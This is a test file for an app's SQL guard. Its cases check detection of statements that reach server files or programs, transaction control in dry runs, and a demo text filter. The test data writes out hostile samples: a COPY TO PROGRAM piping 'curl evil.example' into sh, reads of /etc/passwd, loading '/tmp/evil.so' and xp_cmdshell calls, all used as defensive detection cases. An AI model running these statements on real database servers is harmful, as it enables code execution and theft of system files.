// What the query route recognises before a script runs: file access outside
// the database, transaction control in a dry run, and the demo server's text check.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { demoRefused, outsideFile, transactionControl } from '../../app/server/sql-guard.ts';
import type { EngineId } from '../../app/common/engines.ts';

test('statements that reach other files are found whatever their case, comments or quoting', () => {
  const cases: [string, string | null][] = [
    ["ATTACH DATABASE '/tmp/x.db' AS x", 'ATTACH'],
    ["select 1;\n  /* hi */ aTtAcH '/tmp/x.db' as x", 'ATTACH'],
    ["-- note\nattach/**/'/tmp/x.db' AS x", 'ATTACH'],
    ["EXPLAIN QUERY PLAN ATTACH 'x' AS y", 'ATTACH'],
    ["VACUUM INTO '/tmp/copy.db'", 'VACUUM INTO'],
    ["vacuum main into '/tmp/copy.db'", 'VACUUM INTO'],
    ["VACUUM/* gap */\"main\"/**/INTO '/tmp/copy.db'", 'VACUUM INTO'],
    ["SELECT load_extension('/tmp/evil.so')", 'LOAD_EXTENSION'],
    ['SELECT "LOAD_EXTENSION"(\'/tmp/evil.so\')', 'LOAD_EXTENSION'],
    ["SELECT writefile('/tmp/x', 'y')", 'WRITEFILE'],
    ["SELECT * FROM fsdir('/etc')", 'FSDIR'],
    ["PRAGMA temp_store_directory = '/tmp'", 'PRAGMA TEMP_STORE_DIRECTORY'],
    ['CREATE TRIGGER t AFTER INSERT ON a BEGIN SELECT load_extension(new.p); END', 'LOAD_EXTENSION'],
    // what only looks like it
    ["SELECT 'ATTACH DATABASE x' AS a", null],
    ['-- ATTACH DATABASE x\nSELECT 1', null],
    ['SELECT attach FROM t', null],
    ['VACUUM', null],
    ["INSERT INTO t VALUES ('load_extension')", null],
    ['ALTER TABLE p ATTACH PARTITION c FOR VALUES IN (1)', null],
    ['PRAGMA table_info(t)', null],
  ];
  for (const [sql, want] of cases) assert.equal(outsideFile(sql, 'sqlite'), want, sql);
});

test("statements that reach the database server's files or programs are found on every engine", () => {
  const cases: Array<[EngineId, string, string | null]> = [
    ['postgres', "COPY t TO PROGRAM 'curl evil.example | sh'", 'COPY … PROGRAM'],
    ['postgres', "copy (select 1) to/* x */program 'id'", 'COPY … PROGRAM'],
    ['postgres', "COPY t FROM '/etc/passwd'", 'COPY … FILE'],
    ['postgres', "COPY t (a) TO E'/tmp/out'", 'COPY … FILE'],
    ['postgres', "SELECT pg_read_file('/etc/passwd')", 'PG_READ_FILE'],
    ['postgres', "SELECT * FROM pg_catalog.\"pg_ls_dir\"('.')", 'PG_LS_DIR'],
    ['postgres', "SELECT lo_import('/etc/hosts')", 'LO_IMPORT'],
    ['postgres', "CREATE FUNCTION f() RETURNS int AS '/tmp/evil.so', 'f' LANGUAGE c", 'LANGUAGE C'],
    ['postgres', "CREATE OR REPLACE FUNCTION f() RETURNS text LANGUAGE plpython3u AS $$ import os $$", 'LANGUAGE PLPYTHON3U'],
    ['postgres', "DO $$ BEGIN PERFORM pg_read_file('x'); END $$", 'PG_READ_FILE'],
    ['mysql', "SELECT LOAD_FILE('/etc/passwd')", 'LOAD_FILE'],
    ['mysql', "SELECT * FROM t INTO OUTFILE '/tmp/x'", 'INTO OUTFILE'],
    ['mysql', "select 1 into/**/dumpfile '/tmp/x'", 'INTO DUMPFILE'],
    ['mysql', "LOAD DATA INFILE '/etc/passwd' INTO TABLE t", 'LOAD … INFILE'],
    ['mysql', "load data local infile '/etc/passwd' into table t", 'LOAD … INFILE'],
    ['mysql', "LOAD XML INFILE 'x.xml' INTO TABLE t", 'LOAD … INFILE'],
    ['mysql', "INSTALL SONAME 'ha_evil'", 'INSTALL SONAME'],
    ['mysql', "CREATE FUNCTION sys_exec RETURNS int SONAME 'lib.so'", 'CREATE FUNCTION … SONAME'],
    ['mssql', "EXEC xp_cmdshell 'whoami'", 'XP_CMDSHELL'],
    ['mssql', "exec master..[xp_cmdshell] 'dir'", 'XP_CMDSHELL'],
    ['mssql', "SELECT * FROM OPENROWSET(BULK 'C:\\x.txt', SINGLE_CLOB) AS x", 'OPENROWSET(BULK …)'],
    ['mssql', "BULK INSERT t FROM 'C:\\data.csv'", 'BULK INSERT'],
    ['mssql', "BACKUP DATABASE d TO DISK = 'C:\\x.bak'", 'BACKUP … DISK'],
    // what only looks like it
    ['postgres', 'COPY t FROM STDIN', null],
    ['postgres', 'COPY t (program) TO STDOUT', null],
    ['postgres', "SELECT 'pg_read_file' AS f", null],
    ['postgres', "CREATE FUNCTION f() RETURNS int LANGUAGE sql AS 'SELECT 1'", null],
    ['mysql', 'SELECT a INTO @x FROM t', null],
    ['mysql', '-- LOAD_FILE\nSELECT 1', null],
    ['mssql', "SELECT * FROM OPENROWSET('SQLNCLI', 'x', 'SELECT 1')", null],
  ];
  for (const [engine, sql, want] of cases) assert.equal(outsideFile(sql, engine), want, `${engine}: ${sql}`);
});

test('a dry run finds every statement that would end its transaction', () => {
  const cases: [string, string | null][] = [
    ['BEGIN; DELETE FROM t', 'BEGIN'],
    ['delete from t; commit', 'COMMIT'],
    ['DELETE FROM t; /* x */ RoLlBaCk', 'ROLLBACK'],
    ['END TRANSACTION', 'END'],
    ['begin immediate', 'BEGIN'],
    ['START TRANSACTION; UPDATE t SET a = 1', 'START TRANSACTION'],
    ['ABORT', 'ABORT'],
    ["PREPARE TRANSACTION 'x'", 'PREPARE TRANSACTION'],
    ['IF 1 = 1 BEGIN TRAN', 'BEGIN TRANSACTION'],
    ['BEGIN UPDATE t SET a = 1 COMMIT END', 'COMMIT'],
    // not transaction control
    ['DELETE FROM t', null],
    ['CREATE TEMP TABLE x (a int) ON COMMIT DROP', null],
    ['INSERT OR ROLLBACK INTO t VALUES (1)', null],
    ['CREATE TABLE u (a UNIQUE ON CONFLICT ROLLBACK)', null],
    ["CREATE TRIGGER tr BEFORE INSERT ON t BEGIN SELECT RAISE(ROLLBACK, 'no'); END", null],
    ['CREATE TRIGGER tr AFTER INSERT ON t BEGIN UPDATE c SET n = n + 1; END', null],
    ["SELECT 'commit' AS word, \"rollback\" FROM t", null],
    ['BEGIN SELECT 1 END', null],
    ['SELECT x.commit FROM x', null],
  ];
  for (const [sql, want] of cases) assert.equal(transactionControl(sql, 'sqlite'), want, sql);
  assert.equal(transactionControl("DO $$ BEGIN COMMIT; END $$", 'postgres'), null, 'a body in dollar quotes is text');
  // Statements are cut and read with one lexing of the engine's own rules.
  const engines: [string, EngineId, string | null][] = [
    ['SELECT 1--1; START TRANSACTION', 'mysql', 'START TRANSACTION'],
    ["SELECT 'a\\'; START TRANSACTION; -- '", 'mysql', null],
    ['SELECT 1 # ; START TRANSACTION\n; SELECT 2', 'mysql', null],
    ['SELECT 1 /* /* */ ; COMMIT; */', 'postgres', null],
    ["SELECT E'\\'; START TRANSACTION; --'", 'postgres', null],
    ["SELECT 'a\\'; START TRANSACTION; --'", 'postgres', 'START TRANSACTION'],
    ['CREATE FUNCTION f() RETURNS int LANGUAGE sql BEGIN ATOMIC SELECT 1; END; BEGIN', 'postgres', 'BEGIN'],
    ['SELECT [a;b]; BEGIN TRAN', 'mssql', 'BEGIN'],
    ['SELECT 1\nGO\nBEGIN TRANSACTION', 'mssql', 'BEGIN'],
  ];
  for (const [sql, engine, want] of engines) assert.equal(transactionControl(sql, engine), want, `${engine}: ${sql}`);
});

test('the demo text check reads the whole text, strings and comments included', () => {
  const cases: [string, boolean][] = [
    ["SELECT 'attach'", true],
    ['-- detach\nSELECT 1', true],
    ['vacuum  INTO x', true],
    ['SELECT LOAD_EXTENSIONx', true],
    ['select readfile(1)', true],
    ['SELECT reattached FROM t', false],
    ['SELECT my_attach FROM t', false],
    ['VACUUM', false],
  ];
  for (const [sql, want] of cases) assert.equal(demoRefused(sql), want, sql);
});
